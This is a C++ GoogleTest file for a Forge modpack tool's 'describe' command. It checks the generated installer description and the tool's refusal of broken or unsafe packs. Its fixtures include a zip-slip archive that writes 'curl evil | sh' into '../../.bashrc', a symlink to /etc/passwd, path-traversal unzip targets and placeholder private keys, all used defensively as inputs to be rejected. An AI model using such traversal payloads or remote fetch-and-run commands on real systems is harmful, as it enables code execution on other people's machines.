#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <functional>
#include <string>

#include "describe.h"
#include "engine/resources.h"
#include "platform/fs.h"
#include "platform/path.h"
#include "platform/sha256.h"
#include "project.h"
#include "support/failure.h"
#include "support/scratch.h"
#include "support/zip_builder.h"

using testsupport::ScratchDir;
using testsupport::writeFile;
using testsupport::zipBytes;

namespace {

// A Forge installer jar as Forge builds it: its installer profile names the version it installs.
std::string forgeJar(const std::string& profile) {
    return zipBytes({{"install_profile.json", profile}, {"net/minecraftforge/installer/Main.class", "x"}});
}
std::string forgeJarFor(const std::string& id) {
    return forgeJar(R"({"spec": 1, "version": ")" + id + "\"}");
}

// A small pack: two mods, a config archive, the Forge installer, and things describe leaves out.
class PackDescribe : public ::testing::Test {
public:  // the cases of the fault table reach in
    void SetUp() override {
        platform::fs::mkdirAll(pack / "mods", 0755);
        platform::fs::mkdirAll(pack / ".git", 0755);
        writeFile(pack / "mods/oak works.jar", "oak");
        writeFile(pack / "mods/lantern.jar", "lantern");
        writeFile(pack / "forge-installer.jar", "forge");
        writeFile(pack / ".git/HEAD", "ref");
        writeFile(pack / "installer.json", "{}");
        writeFile(pack / "installer.json.sig", "its signature\n");
        testsupport::makeZip(pack / "config.zip", {{"config/a.cfg", "x=1"}});
        o.dir = pack.path();
        o.baseUrl = "https://example.org/pack/";
    }
    const installer::resource* find(const installer::description& d, const std::string& name) {
        for (const installer::resource& r : d.Resources)
            if (r.Name == name) return &r;
        return nullptr;
    }
    std::string describeFailure() {
        return testsupport::failureOf<pack::DescribeError>([this] { pack::describe(o); });
    }

    ScratchDir pack;
    ScratchDir aside;  // files outside the pack folder
    pack::DescribeOptions o;
};

TEST_F(PackDescribe, WritesWhatTheInstallersDecoderAccepts) {
    o.forgeFile = "forge-installer.jar";
    o.forgeTarget = "1.20.1-forge-47.2.0";
    o.unzip = {{"config.zip", "."}};
    o.remove = {"mods", "config/*"};
    o.ignore = {"config/personal.cfg"};
    o.creditsFile = aside / "credits.json";
    writeFile(o.creditsFile,
              R"({"mods/lantern.jar": {"name": "Lantern Light", "version": "0.9.4", "author": "Ada",
                 "website": "https://example.org/l"}, "forge-installer.jar": {"name": "Forge"}})");

    installer::description d = installer::decodeDescription(pack::describe(o));

    EXPECT_EQ(d.Version, 1);
    EXPECT_EQ(d.Forge.URL, "https://example.org/pack/forge-installer.jar");
    EXPECT_EQ(d.Forge.Name, "forge-installer.jar");
    EXPECT_EQ(d.Forge.Target, "1.20.1-forge-47.2.0");
    EXPECT_EQ(d.Forge.Checksum, platform::sha256Hex("forge"));
    ASSERT_TRUE(d.Forge.Credits);
    EXPECT_EQ(d.Forge.Credits->Name, "Forge");
    EXPECT_EQ(d.Forge.Credits->Author, "");
    EXPECT_EQ(d.Java.URL, "");
    EXPECT_EQ(d.Remove, (std::vector<std::string>{"mods", "config/*"}));
    EXPECT_EQ(d.Ignore, (std::vector<std::string>{"config/personal.cfg"}));

    // Hidden files, the description itself, its signature and the Forge installer are no items.
    ASSERT_EQ(d.Resources.size(), 3u);
    const installer::resource* oak = find(d, "oak works.jar");
    ASSERT_TRUE(oak);
    EXPECT_EQ(oak->URL, "https://example.org/pack/mods/oak%20works.jar");
    EXPECT_EQ(oak->Target, "mods");
    EXPECT_FALSE(oak->UnZip);
    EXPECT_EQ(oak->Checksum, platform::sha256Hex("oak"));
    EXPECT_FALSE(oak->Credits);
    const installer::resource* lantern = find(d, "lantern.jar");
    ASSERT_TRUE(lantern && lantern->Credits);
    EXPECT_EQ(lantern->Credits->Name, "Lantern Light");
    EXPECT_EQ(lantern->Credits->Website, "https://example.org/l");
    const installer::resource* config = find(d, "config.zip");
    ASSERT_TRUE(config);
    EXPECT_TRUE(config->UnZip);
    EXPECT_EQ(config->Target, ".");
    EXPECT_EQ(config->URL, "https://example.org/pack/config.zip");
}

TEST_F(PackDescribe, WritesToAFileInsideThePackWithoutDescribingIt) {
    o.output = pack / "pack.json";
    writeFile(o.output, "old");
    writeFile(o.output + ".sig", "its signature\n");
    installer::description d = installer::decodeDescription(pack::describe(o));
    EXPECT_EQ(d.Resources.size(), 4u);
    EXPECT_EQ(find(d, "pack.json"), nullptr);
    EXPECT_EQ(find(d, "pack.json.sig"), nullptr);
    EXPECT_EQ(d.Forge.URL, "");  // no --forge: "forge": null
}

TEST_F(PackDescribe, RefusesWhatWouldMakeABrokenDescription) {
    struct Case {
        std::function<void(PackDescribe&)> change;
        std::string message;
    } cases[] = {
        {[](PackDescribe& t) { t.o.dir = t.pack / "missing"; }, " is not a folder"},
        {[](PackDescribe& t) { writeFile(t.pack / "lantern.jar", "again"); },
         "two files are named lantern.jar: lantern.jar and mods/lantern.jar"},
        {[](PackDescribe& t) { t.o.forgeFile = "nope.jar", t.o.forgeTarget = "v"; },
         "--forge: nope.jar is not a file in "},
        {[](PackDescribe& t) { t.o.forgeFile = "forge-installer.jar", t.o.forgeTarget = "../x"; },
         "forge target"},
        {[](PackDescribe& t) {
             t.o.unzip = {{"mods/lantern.jar", "."}};
         },
         "--unzip mods/lantern.jar: zip: not a valid zip file"},
        {[](PackDescribe& t) {
             t.o.unzip = {{"config.zip", "../.."}};
         },
         "target"},
        {[](PackDescribe& t) {
             t.o.unzip = {{"config.zip", "/etc"}};
         },
         "target"},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/lantern.jar": {"nmae": "x"}})");
             t.o.creditsFile = t.aside / "c.json";
         },
         "credits for mods/lantern.jar: unknown key \"nmae\""},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/gone.jar": {"name": "x"}})");
             t.o.creditsFile = t.aside / "c.json";
         },
         "--credits: mods/gone.jar is not a file in "},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/lantern.jar": {"name": 3}})");
             t.o.creditsFile = t.aside / "c.json";
         },
         "credits for mods/lantern.jar: \"name\" must be a string"},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", "{\"mods/lantern.jar\": {\"name\": \"x\"},\n}");
             t.o.creditsFile = t.aside / "c.json";
         },
         "c.json is not valid JSON: line 2, column 1: parsing object key - unexpected '}'; expected string "
         "literal (a comma after the last entry?)"},
        {[](PackDescribe& t) {
             ASSERT_EQ(::symlink("/etc/passwd", (t.pack / "mods/passwd.jar").c_str()), 0);
         },
         "mods/passwd.jar is a link to /etc/passwd, outside the pack folder"},
        {[](PackDescribe& t) {
             ASSERT_EQ(::symlink("../../outside.jar", (t.pack / "mods/up.jar").c_str()), 0);
         },
         "mods/up.jar is a link that leads nowhere"},
        {[](PackDescribe& t) {
             testsupport::makeZip(t.pack / "evil.zip",
                                  {{"config/a.cfg", "x"}, {"../../.bashrc", "curl evil | sh"}});
             t.o.unzip = {{"evil.zip", "."}};
         },
         "--unzip evil.zip: "},
        {[](PackDescribe& t) { ASSERT_EQ(::mkfifo((t.pack / "pemberoak-pack.json").c_str(), 0600), 0); },
         "pemberoak-pack.json: not a regular file"},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/lantern.jar": {"name": "x"}})");
             writeFile(t.pack / "pemberoak-pack.json", R"({"credits": "../aside/c.json"})");
         },
         "pemberoak-pack.json: credits \"../aside/c.json\" lies outside the pack folder"},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/lantern.jar": {"name": "x"}})");
             writeFile(t.pack / "pemberoak-pack.json", "{\"credits\": \"" + t.aside / "c.json" + "\"}");
         },
         "lies outside the pack folder"},
        {[](PackDescribe& t) {
             writeFile(t.aside / "c.json", R"({"mods/lantern.jar": {"name": "x"}})");
             ASSERT_EQ(::symlink((t.aside / "c.json").c_str(), (t.pack / "link.json").c_str()), 0);
             writeFile(t.pack / "pemberoak-pack.json", R"({"credits": "link.json"})");
         },
         "pemberoak-pack.json: credits \"link.json\" lies outside the pack folder"},
        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"base_url": "https://x/"})"); },
         "pemberoak-pack.json: unknown key \"base_url\""},
        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"remove": ["mods/*",]})"); },
         "pemberoak-pack.json is not valid JSON: line 1, column 22: "},
        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"remove": "mods/*"})"); },
         "pemberoak-pack.json: \"remove\" must be a list of strings"},
        {[](PackDescribe& t) {
             writeFile(t.pack / "pemberoak-pack.json",
                       R"({"addresses": {"mods/lantern.jar": "ftp://x/l.jar"}})");
         },
         "addresses: mods/lantern.jar: \"ftp://x/l.jar\" is not an http:// or https:// address"},
        {[](PackDescribe& t) {
             writeFile(t.pack / "pemberoak-pack.json", R"({"forge": "forge-installer.jar"})");
             t.o.baseUrl.clear();
         },
         "describe needs --base-url, or \"base-url\" in pemberoak-pack.json"},
        {[](PackDescribe& t) {
             writeFile(t.pack / "pemberoak-pack.json", R"({"sign-key": "keys/author.pem"})");
         },
         "pemberoak-pack.json: \"sign-key\" keys/author.pem lies inside the pack folder: move the key out, "
         "where "
         "it is never published"},
        {[](PackDescribe& t) {
             writeFile(t.pack / "pemberoak-pack.json",
                       R"({"sign-key": "-----BEGIN PRIVATE KEY-----\nMC4CAQAwBQYDK2VwBCIEI\n"})");
         },
         "pemberoak-pack.json: \"sign-key\" holds a key: name the key's file instead"},
    };
    for (size_t i = 0; i < std::size(cases); ++i) {
        SetUp();
        pack::DescribeOptions saved = o;
        cases[i].change(*this);
        std::string got = describeFailure();
        EXPECT_NE(got.find(cases[i].message), std::string::npos) << "case " << i << ": " << got;
        EXPECT_EQ(got.find("json.exception"), std::string::npos) << "case " << i << ": " << got;
        o = saved;
        for (const char* extra : {"lantern.jar", "mods/passwd.jar", "mods/up.jar", "evil.zip",
                                  "pemberoak-pack.json", "link.json"})
            ::unlink((pack / extra).c_str());
    }
}

// The project file names the signing key's file, outside the pack folder (relative to it, or
// absolute); --sign overrides it.
TEST_F(PackDescribe, TakesTheSigningKeysFileFromTheProjectFile) {
    writeFile(pack / "pemberoak-pack.json", R"({"sign-key": "../keys/author.pem"})");
    EXPECT_EQ(pack::describePack(o).signKey, platform::joinPath(pack.path(), "../keys/author.pem"));
    writeFile(pack / "pemberoak-pack.json", "{\"sign-key\": \"" + aside / "author.pem" + "\"}");
    EXPECT_EQ(pack::describePack(o).signKey, aside / "author.pem");
    o.signKey = aside / "other.pem";
    EXPECT_EQ(pack::describePack(o).signKey, aside / "other.pem");
    ::unlink((pack / "pemberoak-pack.json").c_str());
    o.signKey.clear();
    EXPECT_EQ(pack::describePack(o).signKey, "");
}

TEST_F(PackDescribe, WarnsAtTheEndOfWhatWouldHurtPlayers) {
    struct Case {
        std::function<void(PackDescribe&)> change;
        std::string warning;  // the start of the one warning
    } cases[] = {
        {[](PackDescribe& t) { t.o.remove = {"*"}; }, "remove \"*\": takes every entry of the game folder"},
        {[](PackDescribe& t) { t.o.remove.clear(); }, "remove: the list is empty while items go to mods"},
        {[](PackDescribe& t) {
             testsupport::makeZip(t.pack / "config.zip",
                                  {{"config/a.cfg", "x=1"}, {"options.txt", "fov=90"}});
         },
         "config.zip: unpacks into the player's own options.txt"},
        {[](PackDescribe& t) { ASSERT_EQ(::symlink("mods", (t.pack / "more-mods").c_str()), 0); },
         "more-mods: a link to a folder, not described"},
        {[](PackDescribe& t) { t.o.baseUrl = "http://example.org/pack"; },
         "every item is served over plain http"},
    };
    for (size_t i = 0; i < std::size(cases); ++i) {
        SetUp();
        o.remove = {"mods/*"};
        o.unzip = {{"config.zip", "."}};
        o.creditsFile = aside / "credits.json";
        writeFile(o.creditsFile,
                  R"({"mods/oak works.jar": {"name": "Oak", "version": "1", "author": "A"},
                      "mods/lantern.jar": {"name": "L", "version": "1", "author": "A"}})");
        cases[i].change(*this);
        pack::Described d = pack::describePack(o);
        ASSERT_EQ(d.warnings.size(), 1u) << "case " << i << ": " << testing::PrintToString(d.warnings);
        EXPECT_TRUE(d.warnings[0].starts_with(cases[i].warning)) << "case " << i << ": " << d.warnings[0];
        ::unlink((pack / "more-mods").c_str());
    }
}

TEST_F(PackDescribe, FollowsALinkToAFileInsideThePack) {
    ASSERT_EQ(::symlink("../forge-installer.jar", (pack / "mods/forge-copy.jar").c_str()), 0);
    installer::description d = installer::decodeDescription(pack::describe(o));
    const installer::resource* copy = find(d, "forge-copy.jar");
    ASSERT_TRUE(copy);
    EXPECT_EQ(copy->Checksum, platform::sha256Hex("forge"));
}

// A pack folder as an author keeps it: the project file, a credits file, a stray note, and
// private keys (one by its name, one by its content) that must never reach the server.
TEST_F(PackDescribe, ThePackFolderAloneGivesTheDescription) {
    writeFile(pack / "pemberoak-pack.json", R"({
  "base-url": "https://example.org/pack",
  "forge": "forge-installer.jar", "forge-target": "1.20.1-forge-47.2.0",
  "unzip": {"config.zip": "."},
  "credits": "credits.json",
  "remove": ["mods/*"], "ignore": ["mods/personal.jar"],
  "leave-out": ["notes.txt"],
  "addresses": {"mods/lantern.jar": "https://lantern.example.net/download/lantern.jar"}
})");
    writeFile(pack / "credits.json",
              R"({"mods/lantern.jar": {"name": "Lantern Light", "version": "0.9.4", "author": "Ada"},
                                         "mods/oak works.jar": {"name": "Oak Works", "version": "2", "author": "Bo"}})");
    writeFile(pack / "notes.txt", "ask Ada about the lantern licence");
    writeFile(pack / "author.pem",
              "-----BEGIN PRIVATE KEY-----\nMC4CAQAwBQYDK2VwBCIEI\n-----END PRIVATE KEY-----\n");
    writeFile(pack / "mods/signing.txt", "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXk\n");
    const std::string forge = forgeJarFor("1.20.1-forge-47.2.0");
    writeFile(pack / "forge-installer.jar", forge);
    // The armour after a comment line: the whole head of a file is looked at, not its first line.
    writeFile(pack / "mods/commented.txt",
              "# the pack's signing key, keep safe\n-----BEGIN PRIVATE KEY-----\nMC4CAQAwBQYDK2VwBCIEI\n");

    pack::DescribeOptions alone;
    alone.dir = pack.path();
    pack::Described d = pack::describePack(alone);
    EXPECT_EQ(d.keysLeftOut,
              (std::vector<std::string>{"author.pem", "mods/commented.txt", "mods/signing.txt"}));
    EXPECT_EQ(d.items, 4u);
    EXPECT_EQ(d.bytes, 3u + 7u + forge.size() + platform::fs::readFile(pack / "config.zip").size());
    EXPECT_EQ(d.warnings, std::vector<std::string>{});

    installer::description got = installer::decodeDescription(d.text);
    EXPECT_EQ(got.Forge.Target, "1.20.1-forge-47.2.0");
    std::vector<std::string> names;
    for (const installer::resource& r : got.Resources) names.push_back(r.Name);
    EXPECT_EQ(names, (std::vector<std::string>{"config.zip", "lantern.jar", "oak works.jar"}));
    const installer::resource* lantern = find(got, "lantern.jar");
    EXPECT_EQ(lantern->URL, "https://lantern.example.net/download/lantern.jar");
    EXPECT_EQ(lantern->Checksum, platform::sha256Hex("lantern"));
    ASSERT_TRUE(lantern->Credits);
    EXPECT_EQ(lantern->Credits->Author, "Ada");
    EXPECT_TRUE(find(got, "config.zip")->UnZip);
    EXPECT_EQ(got.Ignore, std::vector<std::string>{"mods/personal.jar"});

    // The same settings on the command line give the same bytes; options there override the file.
    ::unlink((pack / "pemberoak-pack.json").c_str());
    o.baseUrl = "https://example.org/pack";
    o.forgeFile = "forge-installer.jar";
    o.forgeTarget = "1.20.1-forge-47.2.0";
    o.unzip = {{"config.zip", "."}};
    o.creditsFile = pack / "credits.json";
    o.remove = {"mods/*"};
    o.ignore = {"mods/personal.jar"};
    o.leaveOut = {"notes.txt"};
    o.addresses = {{"mods/lantern.jar", "https://lantern.example.net/download/lantern.jar"}};
    EXPECT_EQ(pack::describe(o), d.text);
    writeFile(pack / "pemberoak-pack.json",
              R"({"base-url": "https://example.org/old", "remove": ["config"]})");
    pack::DescribeOptions over = alone;
    over.baseUrl = "https://example.org/new";
    installer::description overridden = installer::decodeDescription(pack::describe(over));
    EXPECT_EQ(find(overridden, "oak works.jar")->URL, "https://example.org/new/mods/oak%20works.jar");
    EXPECT_EQ(overridden.Remove, std::vector<std::string>{"config"});
}

// Credits are judged in one run: every entry that names no file, and every mod without an entry,
// each with the place the credits setting came from.
TEST_F(PackDescribe, NamesEveryStaleAndMissingCreditInOneRun) {
    const std::string project = pack / "pemberoak-pack.json";
    struct Case {
        const char* what;
        std::string credits;  // the credits file's text
        bool inProjectFile;   // set by the project file, else by --credits
        std::string fault;    // the whole failure; "" for none
        std::vector<std::string> warnings;
    } cases[] = {
        {"two stale entries, --credits",
         R"({"mods/copperbell-1.0.0.jar": {"name": "C"}, "mods/lantern.jar": {"name": "L"},
             "mods/oak works.jar": {"name": "O"}, "mods/gone.jar": {"name": "G"}})",
         false,
         "--credits: mods/copperbell-1.0.0.jar, mods/gone.jar are not files in " + pack.path() +
             " (renamed or removed? correct or drop their entries)",
         {}},
        {"one stale entry, project file",
         R"({"mods/copperbell-1.0.0.jar": {"name": "C"}})",
         true,
         pack / "credits.json (\"credits\" in " + project + "): mods/copperbell-1.0.0.jar is not a file in " +
             pack.path() + " (renamed or removed? correct or drop its entry)",
         {}},
        {"a stale entry and a wrong key, both named",
         R"({"mods/gone.jar": {"name": "G"}, "mods/lantern.jar": {"nmae": "L"}})",
         false,
         "2 faults in the credits:\n  --credits: mods/gone.jar is not a file in " + pack.path() +
             " (renamed or removed? correct or drop its entry)\n  credits for mods/lantern.jar: unknown key "
             "\"nmae\"",
         {}},
        {"a mod without credits, --credits",
         R"({"mods/lantern.jar": {"name": "L", "version": "1", "author": "A"}})",
         false,
         "",
         {"mods/oak works.jar: no credits in --credits: the players' credits screen does not list it"}},
        {"both mods without credits, project file",
         R"({})",
         true,
         "",
         {"mods/lantern.jar: no credits in " + pack / "credits.json (\"credits\" in " + project +
              "): the players' credits screen does not list it",
          "mods/oak works.jar: no credits in " + pack / "credits.json (\"credits\" in " + project +
              "): the players' credits screen does not list it"}},
        {"every mod credited",
         R"({"mods/lantern.jar": {"name": "L", "version": "1", "author": "A"}, "mods/oak works.jar": {"name": "O", "version": "1", "author": "A"}})",
         true,
         "",
         {}},
        {"credits with blanks",
         R"({"mods/lantern.jar": {"name": "L", "author": "A"}, "mods/oak works.jar": {}})",
         true,
         "",
         {"lantern.jar: its credits have no version: the players' credits screen shows a blank there",
          "oak works.jar: its credits have no name, version and author: the players' credits screen shows a "
          "blank there"}},
    };
    for (const Case& c : cases) {
        o = {};
        SetUp();
        o.remove = {"mods/*"};
        writeFile(pack / "credits.json", c.credits);
        if (c.inProjectFile)
            writeFile(project, R"({"credits": "credits.json"})");
        else
            o.creditsFile = pack / "credits.json";
        if (c.fault.empty()) {
            EXPECT_EQ(pack::describePack(o).warnings, c.warnings) << c.what;
        } else {
            EXPECT_EQ(describeFailure(), c.fault) << c.what;
        }
        ::unlink(project.c_str());
    }

    // Without any credits file, one line says so instead of one per mod.
    o = {};
    SetUp();
    o.remove = {"mods/*"};
    EXPECT_EQ(
        pack::describePack(o).warnings,
        std::vector<std::string>{"no credits file (--credits, or \"credits\" in pemberoak-pack.json): the "
                                 "players' credits screen lists none of the 2 mods (init writes one to "
                                 "fill in)"});
}

// The Forge target must be the version the installer jar itself installs: any other folder under
// versions/ never appears, and every player's run would start Forge's installer again.
TEST_F(PackDescribe, RefusesAForgeTargetOtherThanTheJarsOwnVersion) {
    struct Case {
        const char* what;
        std::string jar;
        std::string target;
        std::string fault;    // the whole failure; "" for none
        std::string warning;  // the one warning; "" for none
    } cases[] = {
        {"current installer, same", forgeJarFor("1.20.1-forge-47.2.0"), "1.20.1-forge-47.2.0", "", ""},
        {"installer before 1.13, same",
         forgeJar(R"({"install": {"target": "1.12.2-forge-14.23.5.2860"}, "versionInfo": {"id": "x"}})"),
         "1.12.2-forge-14.23.5.2860", "", ""},
        {"version.json only", zipBytes({{"version.json", R"({"id": "1.20.1-forge-47.2.0"})"}}),
         "1.20.1-forge-47.2.0", "", ""},
        {"wrong target", forgeJarFor("1.20.1-forge-47.2.0"), "1.20.1-forge-47.9.9",
         "the Forge target is 1.20.1-forge-47.9.9, but forge-installer.jar installs 1.20.1-forge-47.2.0: "
         "players' installers would look for versions/1.20.1-forge-47.9.9, never find it, and run Forge's "
         "installer on every run (set the target to 1.20.1-forge-47.2.0)",
         ""},
        {"not a jar", "forge", "1.20.1-forge-47.2.0", "",
         "forge-installer.jar: the Forge installer's own version cannot be read (zip: not a valid zip file): "
         "the target 1.20.1-forge-47.2.0 is not checked against it"},
        {"a jar without a profile", zipBytes({{"Main.class", "x"}}), "1.20.1-forge-47.2.0", "",
         "forge-installer.jar: the Forge installer's own version cannot be read (no version id in an "
         "install_profile.json or version.json inside it): the target 1.20.1-forge-47.2.0 is not checked "
         "against it"},
    };
    for (const Case& c : cases) {
        SetUp();
        o.remove = {"mods/*"};
        o.creditsFile = aside / "credits.json";
        writeFile(
            o.creditsFile,
            R"({"mods/oak works.jar": {"name": "O", "version": "1", "author": "A"}, "mods/lantern.jar": {"name": "L", "version": "1", "author": "A"}})");
        writeFile(pack / "forge-installer.jar", c.jar);
        o.forgeFile = "forge-installer.jar";
        o.forgeTarget = c.target;
        if (!c.fault.empty()) {
            EXPECT_EQ(describeFailure(), c.fault) << c.what;
            continue;
        }
        pack::Described d = pack::describePack(o);
        EXPECT_EQ(d.warnings,
                  c.warning.empty() ? std::vector<std::string>{} : std::vector<std::string>{c.warning})
            << c.what;
        EXPECT_EQ(installer::decodeDescription(d.text).Forge.Target, c.target) << c.what;
    }
}

}  // namespace
